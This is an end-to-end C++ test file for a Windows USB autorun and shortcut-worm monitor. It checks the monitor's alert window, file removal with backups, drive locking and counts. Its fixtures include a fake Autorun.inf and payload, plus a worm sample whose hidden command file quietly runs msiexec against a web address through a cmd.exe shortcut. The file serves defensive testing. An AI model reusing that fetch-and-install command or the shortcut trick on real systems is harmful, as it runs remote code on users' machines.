// The drive monitor, its alert window and the count report, on the test
// drives: e: removable, f: CD-ROM, g: fixed.
#include <windows.h>
#include <dbt.h>

#include <gtest/gtest.h>

#include <cstdlib>
#include <string>
#include <vector>

#include "app/ui/main_ids.h"
#include "e2e/harness.h"
#include "platform/make_shortcut.h"
#include "monitor/ui/alert_window.h"
#include "protect/ui/lock_page.h"

namespace rs::e2e {
namespace {

namespace aw = alertwindow;
constexpr const char* kInf = "[autorun]\r\nopen=Virus.exe\r\n";
constexpr const char* kPayload = "MZ not really a program";

std::wstring WideTextOf(HWND window) {
    wchar_t text[512] = {};
    ::SendMessageW(window, WM_GETTEXT, 512, reinterpret_cast<LPARAM>(text));
    return text;
}

class Monitor : public ::testing::Test {
protected:
    // Settings to store before the start (name, value).
    virtual std::vector<std::pair<const char*, DWORD>> Settings() const { return {}; }
    void SetUp() override {
        ResetDrives();
        DeleteSettings();
        for (const auto& [name, value] : Settings()) SetSetting(name, value);
        ASSERT_TRUE(program.Start());
        ASSERT_NE(program.WaitMain(), nullptr);
    }
    void TearDown() override {
        // Leave no alert up for the process's end.
        if (alert && ::IsWindowVisible(alert)) ::PostMessageA(alert, WM_CLOSE, 0, 0);
    }
    static void Infect(const std::string& root) {
        WriteFileBytes(root + "Autorun.inf", kInf, FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
        WriteFileBytes(root + "virus.exe", kPayload, FILE_ATTRIBUTE_HIDDEN);
    }
    // The alert window is made at the first alert; until then it is not
    // there, and so not shown.
    bool AlertShown() const {
        if (!alert) alert = program.FindTopLevel(alertwindow::kAlertClass);
        return alert && ::IsWindowVisible(alert);
    }
    bool WaitAlert(bool shown, int timeoutMs = 3000) const {
        return WaitUntil([&] { return AlertShown() == shown; }, timeoutMs);
    }
    HWND AlertControl(int id) const { return ::GetDlgItem(alert, id); }
    std::string AlertDrive() const { return TextOf(AlertControl(aw::kLabel3)); }
    void CloseAlert() const {
        ::PostMessageA(alert, WM_CLOSE, 0, 0);
        ASSERT_TRUE(WaitAlert(false));
    }
    unsigned TrayFlags(int id) const { return ids::TrayFlags(program.TrayItem(id)); }
    // Presses a button of the lock page ("Lock " or "UnLock"), showing it first.
    void LockPage(int button) {
        if (!::IsWindowVisible(program.Page("TFrame5"))) {
            program.Command(ids::kOpen1);
            program.ClickTab(ids::kTabPrevent);
            Click(program.Control(ids::Button(14)));
            program.Settle();
        }
        Click(program.PageControl("TFrame5", button));
        program.Settle();
    }

    Program program;
    mutable HWND alert = nullptr; // once AlertShown has found it
};

TEST_F(Monitor, AnAutorunFileBringsTheAlertUpWithinTwoTicksOwnedByTheMainWindow) {
    Infect("e:\\");
    program.Tick();
    program.Tick();
    ASSERT_TRUE(WaitAlert(true, 2500));
    EXPECT_EQ(AlertDrive(), "e:\\");
    // The Starts line is filled in once the alert is up.
    EXPECT_TRUE(WaitUntil(
        [&] { return WideTextOf(AlertControl(aw::kStarts)) == L"Starts : e:\\virus.exe"; }));
    EXPECT_EQ(TextOf(alert), "New Autorun.inf File Found");
    EXPECT_EQ(::GetWindow(alert, GW_OWNER), program.Main());
    EXPECT_TRUE(::GetWindowLongA(alert, GWL_EXSTYLE) & WS_EX_TOPMOST);
    RECT client{};
    ::GetClientRect(alert, &client);
    EXPECT_EQ(client.right, 475);
    EXPECT_EQ(client.bottom, 164);
    EXPECT_TRUE(IsCheckedBox(AlertControl(aw::kCheckBox3)));
    EXPECT_TRUE(IsCheckedBox(AlertControl(aw::kCheckBox4)));
    EXPECT_FALSE(IsCheckedBox(AlertControl(aw::kCheckBox1)));
}

TEST_F(Monitor, TheRemoveButtonDeletesBothFilesAndMakesTheCopiesWithMakeBackUp) {
    Infect("e:\\");
    ASSERT_TRUE(WaitAlert(true));
    // "Options >>>" shows the option row; "Don,t Open Drive" renames the button.
    ::PostMessageA(alert, WM_COMMAND, MAKEWPARAM(aw::kLabel5, STN_CLICKED),
                   reinterpret_cast<LPARAM>(AlertControl(aw::kLabel5)));
    ASSERT_TRUE(WaitUntil([&] { return TextOf(AlertControl(aw::kLabel5)) == "Options <<<"; }));
    RECT client{};
    ::GetClientRect(alert, &client);
    EXPECT_GE(client.bottom, 184) << "the option row shows";
    Click(AlertControl(aw::kCheckBox1));
    Click(AlertControl(aw::kCheckBox2));
    ASSERT_TRUE(WaitUntil([&] {
        return TextOf(AlertControl(aw::kButton1)) == "&Remove Autorun.inf (And Linked File)";
    }));
    Click(AlertControl(aw::kButton1));
    ASSERT_TRUE(WaitAlert(false));
    EXPECT_FALSE(IsFile("e:\\virus.exe"));
    EXPECT_FALSE(IsFile("e:\\Autorun.inf"));
    const auto linked = FolderEntries("c:\\rs\\BackUP\\LinkedFile");
    const auto infs = FolderEntries("c:\\rs\\BackUP\\Autorun.inf");
    ASSERT_EQ(linked.size(), 1u);
    ASSERT_EQ(infs.size(), 1u);
    EXPECT_EQ(linked[0].substr(linked[0].size() - 2), "-1");
    EXPECT_EQ(infs[0].substr(infs[0].size() - 2), "-2");
    EXPECT_EQ(ReadFileBytes("c:\\rs\\BackUP\\LinkedFile\\" + linked[0]), kPayload);
    EXPECT_EQ(ReadFileBytes("c:\\rs\\BackUP\\Autorun.inf\\" + infs[0]), kInf);
    const std::string journal = ReadFileBytes("c:\\rs\\BackUP\\journal.tsv");
    EXPECT_NE(journal.find("\talert\te:\\virus.exe\t"), std::string::npos) << journal;
    // Nothing more to report: no alert on later ticks.
    program.Tick();
    EXPECT_FALSE(WaitAlert(true, 1500));
}

TEST_F(Monitor, ClosingTheAlertWithoutRemovingBringsItBackOnALaterTick) {
    Infect("e:\\");
    ASSERT_TRUE(WaitAlert(true));
    CloseAlert();
    EXPECT_TRUE(WaitAlert(true, 5000)); // the next tick, after Wine's 2 s stall on hiding

    EXPECT_TRUE(IsFile("e:\\virus.exe"));
    EXPECT_TRUE(IsFile("e:\\Autorun.inf"));
}

TEST_F(Monitor, DontShowAlertStopsFurtherAlertsAndEnablesTheSubmenu) {
    EXPECT_TRUE(TrayFlags(0) & MF_GRAYED);
    Infect("e:\\");
    ASSERT_TRUE(WaitAlert(true));
    Click(AlertControl(aw::kButton2));
    ASSERT_TRUE(WaitAlert(false));
    EXPECT_FALSE(WaitAlert(true, 2500));
    EXPECT_FALSE(TrayFlags(0) & MF_GRAYED);
    EXPECT_FALSE(TrayFlags(ids::kShowAlertWindows1) & MF_CHECKED);
    EXPECT_TRUE(IsFile("e:\\Autorun.inf"));
    EXPECT_FALSE(SettingExists("ShowAlertWindows")) << "the choice is not stored";
}

TEST_F(Monitor, TwoDrivesAreAlertedLowerLetterFirst) {
    Infect("g:\\");
    Infect("e:\\");
    ASSERT_TRUE(WaitAlert(true));
    EXPECT_EQ(AlertDrive(), "e:\\");
    ::PostMessageA(alert, WM_CLOSE, 0, 0);
    // The same tick goes on with the next drive: a later tick would show e:
    // first. Hiding a captioned window stalls Wine for 2 s without a window
    // manager (docs/wine.md), hence the wait.
    EXPECT_TRUE(WaitUntil([&] { return AlertShown() && AlertDrive() == "g:\\"; }, 4000));

}

TEST_F(Monitor, ADriveHeldByTheLockIsCountedButNeverAlerted) {
    LockPage(lockpage::kButton1);
    ASSERT_TRUE(IsFile("e:\\Autorun.inf")) << "the lock's own empty file";
    program.Tick();
    program.Settle();
    EXPECT_EQ(TextOf(program.Control(ids::kArFileCount)), "3"); // c:, e:, g:
    EXPECT_FALSE(WaitAlert(true, 2500));
    LockPage(lockpage::kButton2);
}

// The timer, switched off and on again, is a second away from its next
// tick, and the counts read "." until some tick runs: an alert before that
// second comes from the arrival. After the alert closes, nothing of the
// burst is left to raise it again before the timer's tick.
// Pulls the stick: the folder behind the drive's letter is moved aside, so
// the letter has nothing behind it, and put back at the end of the scope
// (the test launcher puts it back too, should a test die in between).
class PulledDrive {
public:
    explicit PulledDrive(char letter) {
        const char* prefix = std::getenv("RS_WINEPREFIX");
        if (!prefix) return;
        const std::string drives = std::string("\\\\?\\unix") + prefix + "-drives/";
        folder_ = drives + letter;
        aside_ = drives + "pulled-" + letter;
        pulled_ = ::MoveFileA(folder_.c_str(), aside_.c_str()) != 0;
    }
    ~PulledDrive() {
        if (pulled_) ::MoveFileA(aside_.c_str(), folder_.c_str());
    }
    bool pulled() const { return pulled_; }

private:
    std::string folder_, aside_;
    bool pulled_ = false;
};

TEST_F(Monitor, ADriveThatVanishesLowersTheCountsAndReleasesItsLockEntry) {
    LockPage(lockpage::kButton1);
    program.Tick();
    program.Settle();
    ASSERT_EQ(TextOf(program.Control(ids::kDriveCount)), "3");
    ASSERT_EQ(::CreateFileA("e:\\Autorun.inf", GENERIC_READ, 0, nullptr, OPEN_EXISTING, 0, nullptr),
              INVALID_HANDLE_VALUE)
        << "held by the lock";
    {
        PulledDrive pulled('e');
        ASSERT_TRUE(pulled.pulled()) << ::GetLastError();
        ASSERT_FALSE(IsFolder("e:\\"));
        program.Tick();
        program.Settle();
        EXPECT_EQ(TextOf(program.Control(ids::kDriveCount)), "2");
        EXPECT_EQ(TextOf(program.Control(ids::kArFileCount)), "2");
    }
    ASSERT_TRUE(WaitUntil([] { return IsFolder("e:\\"); }));
    // The entry let go of its file: another program can open it now.
    const HANDLE file =
        ::CreateFileA("e:\\Autorun.inf", GENERIC_READ, 0, nullptr, OPEN_EXISTING, 0, nullptr);
    EXPECT_NE(file, INVALID_HANDLE_VALUE);
    if (file != INVALID_HANDLE_VALUE) ::CloseHandle(file);
    LockPage(lockpage::kButton2);
}

TEST_F(Monitor, ArrivalOfAVolumeRunsATickAtOnceAndABurstRaisesOneAlert) {
    // The count labels come with the ribbon, made when the window is first
    // shown; it is hidden again, as the test wants it.
    program.Command(ids::kOpen1);
    program.Settle();
    program.Command(ids::kOpen1);
    program.Settle();
    program.Command(ids::kAutomaticScan1);
    program.Settle();
    Infect("e:\\");
    program.Command(ids::kAutomaticScan1);
    program.Settle();
    const DWORD restarted = ::GetTickCount();
    ASSERT_EQ(TextOf(program.Control(ids::kArFileCount)), ".");
    DEV_BROADCAST_VOLUME volume{};
    volume.dbcv_size = sizeof(volume);
    volume.dbcv_devicetype = DBT_DEVTYP_VOLUME;
    volume.dbcv_unitmask = 1u << ('e' - 'a');
    for (int i = 0; i < 5; ++i) {
        DWORD_PTR result = 0;
        ::SendMessageTimeoutA(program.Main(), WM_DEVICECHANGE, DBT_DEVICEARRIVAL,
                              reinterpret_cast<LPARAM>(&volume), SMTO_ABORTIFHUNG, 2000, &result);
    }
    ASSERT_TRUE(WaitAlert(true, 600));
    EXPECT_LT(::GetTickCount() - restarted, 900u) << "too late to tell it from the timer";
    EXPECT_EQ(AlertDrive(), "e:\\");
    EXPECT_EQ(TextOf(program.Control(ids::kArFileCount)), "1");
    ::PostMessageA(alert, WM_CLOSE, 0, 0);
    ASSERT_TRUE(WaitAlert(false, 300));
    while (::GetTickCount() - restarted < 900) {
        ASSERT_FALSE(AlertShown()) << "a second alert from the same burst";
        ::Sleep(20);
    }
}

TEST_F(Monitor, TheCountReportNamesTheDrivesWithAnAutorunFile) {
    Infect("f:\\"); // a CD-ROM is not counted
    ::CreateDirectoryA("g:\\Autorun.inf", nullptr); // nor a protection folder
    program.Command(ids::kAutomaticScan1);
    program.Settle();
    Infect("e:\\");
    program.Command(ids::kQuickAutoruninfCountReport1);
    const HWND box = WaitMessageBox(program.Id(), "Rootsentry 2");
    ASSERT_NE(box, nullptr);
    EXPECT_EQ(MessageBoxText(box), "Total Autorun.inf File : 1\ne:\\");
    Answer(box);
}

TEST_F(Monitor, OpenAfterTheWindowWasMinimisedRestoresIt) {
    program.Command(ids::kOpen1);
    program.Settle();
    program.Command(ids::kMinimize);
    ASSERT_TRUE(WaitUntil([&] { return ::IsIconic(program.Main()) != FALSE; }));
    program.Command(ids::kOpen1); // shown, if minimised: hides it
    program.Settle();
    program.Command(ids::kOpen1);
    ASSERT_TRUE(WaitUntil([&] { return ::IsWindowVisible(program.Main()) != FALSE; }));
    EXPECT_TRUE(WaitUntil([&] { return !::IsIconic(program.Main()); }));
}

// With alerts off, the tray's removal options act on their own.
class MonitorAlertsOff : public Monitor {
protected:
    std::vector<std::pair<const char*, DWORD>> Settings() const override {
        return {{"ShowAlertWindows", 0}, {"AutomaticRmvLink", 1}};
    }
};

TEST_F(MonitorAlertsOff, OnlyTheLinkedFileGoesWhenOnlyItsRemovalIsChecked) {
    Infect("e:\\");
    ASSERT_TRUE(WaitUntil([] { return !IsFile("e:\\virus.exe"); }, 3000));
    program.Tick();
    program.Settle();
    EXPECT_TRUE(IsFile("e:\\Autorun.inf"));
    EXPECT_FALSE(AlertShown());
}

TEST_F(MonitorAlertsOff, ExitSkipsTheSweepOfEmptyAutorunFiles) {
    WriteFileBytes("e:\\Autorun.inf", ""); // empty: the end of the loop would delete it
    program.Command(ids::kExit1);
    EXPECT_EQ(program.WaitExit(), 0);
    EXPECT_TRUE(IsFile("e:\\Autorun.inf"));
}

// A stick of the family whose shortcut has the interpreter read its
// commands from a file of the stick and call msiexec with a short web
// address: the user's file hidden, a same-name shortcut beside it, the
// command file hidden. It arrives; the alert names the worm, and its
// remove button leaves the stick clean and the user's file in sight.
TEST_F(Monitor, AShortcutWormArrivesTheAlertNamesItAndItsRemoveButtonRepairsTheStick) {
    WriteFileBytes("e:\\notes.txt", "the user's notes", FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
    WriteFileBytes("e:\\qjM.chK", "start /b msiexec /q -IHTTP://sh.rt/a7", FILE_ATTRIBUTE_HIDDEN);
    ASSERT_TRUE(test::MakeShortcut("e:\\notes.txt.lnk",
                                   {.target = "C:\\windows\\system32\\cmd.exe", .arguments = "/RCmD<qjM.chK"}));
    DEV_BROADCAST_VOLUME volume{};
    volume.dbcv_size = sizeof(volume);
    volume.dbcv_devicetype = DBT_DEVTYP_VOLUME;
    volume.dbcv_unitmask = 1u << ('e' - 'a');
    DWORD_PTR result = 0;
    ::SendMessageTimeoutA(program.Main(), WM_DEVICECHANGE, DBT_DEVICEARRIVAL, reinterpret_cast<LPARAM>(&volume),
                          SMTO_ABORTIFHUNG, 2000, &result);
    ASSERT_TRUE(WaitAlert(true, 3000));
    EXPECT_EQ(AlertDrive(), "e:\\");
    EXPECT_EQ(WideTextOf(AlertControl(aw::kStarts)), L"Shortcut worm on e:\\ : notes.txt.lnk starts e:\\qjM.chK");
    ::PostMessageA(alert, WM_COMMAND, MAKEWPARAM(aw::kLabel5, STN_CLICKED),
                   reinterpret_cast<LPARAM>(AlertControl(aw::kLabel5)));
    ASSERT_TRUE(WaitUntil([&] { return TextOf(AlertControl(aw::kLabel5)) == "Options <<<"; }));
    Click(AlertControl(aw::kCheckBox1)); // "Make BackUP"
    Click(AlertControl(aw::kCheckBox2)); // "Don,t Open Drive"
    Click(AlertControl(aw::kButton1));
    ASSERT_TRUE(WaitAlert(false, 5000));
    EXPECT_FALSE(IsFile("e:\\notes.txt.lnk"));
    EXPECT_FALSE(IsFile("e:\\qjM.chK"));
    ASSERT_TRUE(IsFile("e:\\notes.txt"));
    EXPECT_EQ(::GetFileAttributesA("e:\\notes.txt") & (FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM), 0u);
    const std::string journal = ReadFileBytes("c:\\rs\\BackUP\\journal.tsv");
    EXPECT_NE(journal.find("\te:\\qjM.chK\t"), std::string::npos) << journal;
    // Judged once per arrival: no second alert on later ticks.
    program.Tick();
    EXPECT_FALSE(WaitAlert(true, 1500));
}

} // namespace
} // namespace rs::e2e
